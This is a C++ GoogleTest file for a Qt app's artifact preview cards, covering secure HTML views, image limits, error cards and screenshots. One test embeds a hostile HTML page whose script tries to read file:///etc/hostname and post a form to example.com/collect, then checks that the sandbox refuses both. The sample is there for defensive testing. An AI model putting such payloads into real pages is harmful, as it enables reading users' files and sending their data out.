// The artifact cards in a real window: a page in the secure view (or, where the web engine
// cannot draw, the notice that offers the user's browser), an image, an unreadable image and a
// 50-megapixel one shown by name, the error card, and each card's Retry. Where the engine can
// draw (a probe on a private X server), a hostile page's remote image, script of another origin,
// form post and navigation away are refused, and it reads neither the disk nor another host of
// the private scheme. Pictures in light and dark at a small and a large size go under the build
// folder.

#ifdef TOLVAN_WITH_APP

#include "app/ScriptedDaemon.hpp"
#include "app/WindowRig.hpp"
#include "app/conversation/ContentsViewRig.hpp"
#include "app/conversation/artifacts/ui/SecureArtifactPage.hpp"
#include "panex-sim/SimProcess.hpp"

#include <gtest/gtest.h>

#include <QUrl>

#include <csignal>
#include <filesystem>

#include <sys/wait.h>
#include <unistd.h>

namespace artifactcardviewtest {

using contentsview::ContentsWindow;
using tolvan::artifacts::SecureArtifactPage;

const char* const imports = "import Tolvan.Conversation.Artifacts";

std::string previewScene(const std::string& kind, const std::string& label, const std::string& path,
                         const std::string& id) {
    return "ArtifactPreviewCard { objectName: 'card'; width: Math.min(parent.width, 640); "
           "theme: window.theme; "
           "property int retries: 0; onRetry: retries += 1; path: '" +
           path + "'; attachment: ({ kind: '" + kind + "', label: '" + label + "', path: '" + path +
           "', artifactID: '" + id + "' }) }";
}

class ArtifactCardView : public ::testing::Test {
protected:
    std::string write(const std::string& name, const std::string& bytes) {
        return contentsview::writeFile(folder.path(), name, bytes);
    }
    std::string picture(const std::string& name, int width, int height, QColor colour) {
        return contentsview::writePicture(folder.path(), name, width, height, colour);
    }
    void TearDown() override { SecureArtifactPage::openExternally() = opener; }
    apptest::TempDir folder;
    std::function<void(const QUrl&)> opener = SecureArtifactPage::openExternally();
};

TEST_F(ArtifactCardView, APageShowsInTheSecureViewOrSaysWhyAndOffersTheBrowser) {
    const std::string page = write("report.html", "<h1>Build report</h1>");
    ContentsWindow window(
        800, 600, "github-light", imports,
        previewScene("file", "report.html", page, "9f86d081884c7d659a2feaa0c55ad015"));
    ASSERT_TRUE(window.ok()) << window.errors().toStdString();
    window.settle(0.1);
    EXPECT_TRUE(window.visibleText("SHA 9f86d081884c"));
    EXPECT_FALSE(window.visibleText("9f86d081884c7"));
    if (!SecureArtifactPage::engineProblem().isEmpty()) {
        EXPECT_TRUE(window.visibleText("can\u2019t be shown here"));
        EXPECT_EQ(window.item("artifact-web-view"), nullptr);
        std::vector<QUrl> opened;
        SecureArtifactPage::openExternally() = [&](const QUrl& url) { opened.push_back(url); };
        window.click(window.item("artifact-open-in-browser"));
        ASSERT_EQ(opened.size(), 1u);
        EXPECT_EQ(opened[0], QUrl::fromLocalFile(QString::fromStdString(page)));
    } else {
        EXPECT_FALSE(window.visibleText("can\u2019t be shown here"));
        EXPECT_NE(window.item("artifact-web-view"), nullptr);
    }
    // A view keeps showing the file it was made for.
    QQuickItem* preview = window.item("secure-artifact-preview");
    ASSERT_NE(preview, nullptr);
    auto* model = qobject_cast<SecureArtifactPage*>(preview->property("page").value<QObject*>());
    ASSERT_NE(model, nullptr);
    preview->setProperty("path", QString::fromStdString(write("other.html", "<p>other</p>")));
    EXPECT_EQ(model->path().toStdString(), page);
    // Retry asks the row once per click.
    QQuickItem* card = window.item("card");
    window.click(window.item("artifact-retry"));
    window.click(window.item("artifact-retry"));
    EXPECT_EQ(card->property("retries").toInt(), 2);
}

TEST_F(ArtifactCardView, AHostilePageReachesNothingOutsideItsFile) {
    // The offscreen platform has nothing the web engine can draw with: the page is shown by a
    // probe on a private X server.
    if (!std::filesystem::exists("/usr/bin/Xvfb"))
        GTEST_SKIP() << "Xvfb is not installed; the refusals are checked on the rules alone";
    const std::string page = write("hostile.html", R"(<html><body><h1>Report</h1>
<img src="https://example.com/pixel.png">
<script src="http://cdn.example.com/lib.js"></script>
<form id="f" method="post" action="https://example.com/collect"><input name="x" value="1"></form>
<script>
// What the page could read, in its title: "blocked" unless a read succeeded.
let tried = {};
const report = () => { document.title = "ran file:" + tried.file + " other:" + tried.other; };
const attempt = (name, url) => fetch(url).then(r => r.text()).then(() => "read", () => "blocked")
    .then(result => { tried[name] = result; report(); });
report();
attempt("file", "file:///etc/hostname");
attempt("other", "tolvan-artifact://other/secret");
window.open("https://example.com/popup");
setTimeout(() => document.getElementById("f").submit(), 100);
setTimeout(() => location.href = "https://example.com/", 400);
</script>
</body></html>)");
    const simtest::XServer x = simtest::startXvfb("1024x768x24");
    const pid_t server = x.pid;
    const std::string& display = x.display;
    ASSERT_FALSE(display.empty()) << "Xvfb did not start";
    int status = -1;
    const std::string out = simtest::runProgram(
        {ARTIFACT_PAGE_PROBE_BIN, page, "60",
         std::string(TOLVAN_BINARY_DIR) + "/artifact-page-drawn.png"},
        {{"DISPLAY", ":" + display}, {"QT_QPA_PLATFORM", "xcb"}}, &status, true);
    ::kill(server, SIGTERM);
    ::waitpid(server, nullptr, 0);
    ASSERT_EQ(status, 0) << out;
    if (out.find("problem ") != std::string::npos)
        GTEST_SKIP() << "the web engine cannot draw on the private display either: " << out;
    // Its own script ran, from the private scheme; each reach outside was refused and the page
    // stayed where it was.
    EXPECT_NE(out.find("title ran file:blocked other:blocked\n"), std::string::npos) << out;
    EXPECT_NE(out.find("url tolvan-artifact://artifact/index.html\n"), std::string::npos) << out;
    for (const char* refused : {"https://example.com/pixel.png", "http://cdn.example.com/lib.js",
                                "https://example.com/collect", "https://example.com/\n"})
        EXPECT_NE(out.find(std::string("refused ") + refused), std::string::npos) << refused << "\n"
                                                                                  << out;
    EXPECT_EQ(out.find("popup"), std::string::npos) << "a window was opened\n" << out;
    EXPECT_NE(out.find("closed\n"), std::string::npos) << "the view did not come down cleanly\n"
                                                       << out;
}

TEST_F(ArtifactCardView, ImagesShowWithinTheirLimitAndOthersByName) {
    const std::string photo = picture("photo.png", 640, 360, QColor("#3a6ea5"));
    const std::string broken = write("broken.png", "\x89PNG\r\n\x1a\nnot really");
    // A header that claims 50 megapixels; the card never decodes it.
    const std::string scan = write("scan.ppm", "P6\n10000 5000\n255\n");
    const std::string pdf = write("spec.pdf", "%PDF-1.4");
    struct Case {
        std::string kind, label, path;
        const char* shown;
        const char* text;
    } cases[] = {
        {"image", "photo.png", photo, "artifact-image", nullptr},
        {"image", "broken.png", broken, "artifact-document", "broken.png"},
        {"image", "scan.ppm", scan, "artifact-oversized",
         "Too large to preview (10000 \u00d7 5000)"},
        {"file", "spec.pdf", pdf, "artifact-document", "spec.pdf"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        ContentsWindow window(800, 600, "github-light", imports,
                              previewScene(c.kind, c.label, c.path, ""));
        ASSERT_TRUE(window.ok()) << window.errors().toStdString();
        EXPECT_TRUE(window.settleUntil(
            [&] {
                QQuickItem* item = window.item(c.shown);
                return item && item->isVisible();
            },
            10));
        if (c.text)
            EXPECT_TRUE(window.visibleText(c.text));
        // No digest without an identifier: the footer holds only Retry.
        EXPECT_FALSE(window.visibleText("SHA "));
    }
}

TEST_F(ArtifactCardView, TheErrorCardSaysWhyAndRetries) {
    ContentsWindow window(
        800, 600, "one-dark-darker", imports,
        "ArtifactErrorCard { objectName: 'card'; width: Math.min(parent.width, 640); "
        "theme: window.theme; property int retries: 0; onRetry: retries += 1; "
        "error: 'Could not open attachment: The artifact is unavailable' }");
    ASSERT_TRUE(window.ok()) << window.errors().toStdString();
    EXPECT_TRUE(window.visibleText("Could not open attachment: The artifact is unavailable"));
    window.click(window.item("artifact-retry"));
    EXPECT_EQ(window.item("card")->property("retries").toInt(), 1);
}

TEST_F(ArtifactCardView, Pictures) {
    const std::string page = write("report.html", "<h1>Build report</h1>");
    const std::string photo = picture("photo.png", 1280, 720, QColor("#3a6ea5"));
    const std::string scan = write("scan.ppm", "P6\n10000 5000\n255\n");
    const std::string scene =
        "Column { width: parent.width; spacing: 12; " +
        previewScene("file", "report.html", page, "9f86d081884c7d659a2feaa0c55ad015") + "\n" +
        previewScene("image", "photo.png", photo, "") + "\n" +
        previewScene("image", "scan.ppm", scan, "0123456789abcdef") + "\n" +
        "ArtifactErrorCard { width: Math.min(parent.width, 640); theme: window.theme; "
        "error: 'Could not open attachment: Update this machine\u2019s Tolvan to fetch artifacts' "
        "} }";
    struct Size {
        int width, height;
    } sizes[] = {{800, 600}, {2560, 1440}};
    for (const char* palette : {"github-light", "one-dark-darker"})
        for (const Size& size : sizes) {
            ContentsWindow window(size.width, size.height, palette, imports, scene);
            ASSERT_TRUE(window.ok()) << window.errors().toStdString();
            window.settleUntil(
                [&] {
                    QQuickItem* image = window.item("artifact-image");
                    return image && image->isVisible();
                },
                10);
            window.picture("artifact-cards-" + std::string(palette) + "-" +
                           std::to_string(size.width) + ".png");
        }
}

} // namespace artifactcardviewtest

#endif
